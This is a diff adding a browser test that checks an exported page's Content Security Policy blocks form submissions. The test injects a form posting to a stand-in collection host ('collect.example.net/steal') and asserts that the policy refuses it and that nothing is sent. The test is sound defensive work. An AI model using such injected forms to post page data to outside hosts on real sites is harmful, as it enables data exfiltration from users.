@@ -65,6 +65,29 @@ test('the exported page ships its security policy and chats without a single vio
       );
       assert.deepEqual(violations, []);
       assert.deepEqual(consoleErrors, []);
+
+      // A form that markup slipped into the page would post elsewhere is refused, not sent.
+      assert.ok(policy?.includes("form-action 'none'"), `policy: ${policy}`);
+      const posted: string[] = [];
+      page.on('request', (r) => {
+        if (r.url().startsWith('https://collect.example.net/')) posted.push(r.url());
+      });
+      await page.evaluate(() => {
+        const form = document.createElement('form');
+        form.method = 'post';
+        form.action = 'https://collect.example.net/steal';
+        form.target = '_self';
+        document.body.appendChild(form);
+        form.submit();
+      });
+      await page.waitForFunction(
+        () => (window as unknown as { __violations: string[] }).__violations.length > 0,
+      );
+      const refused = await page.evaluate(
+        () => (window as unknown as { __violations: string[] }).__violations,
+      );
+      assert.deepEqual(refused, ['form-action https://collect.example.net/steal']);
+      assert.deepEqual(posted, []);
     },
     (context) =>
       context.addInitScript(() => {
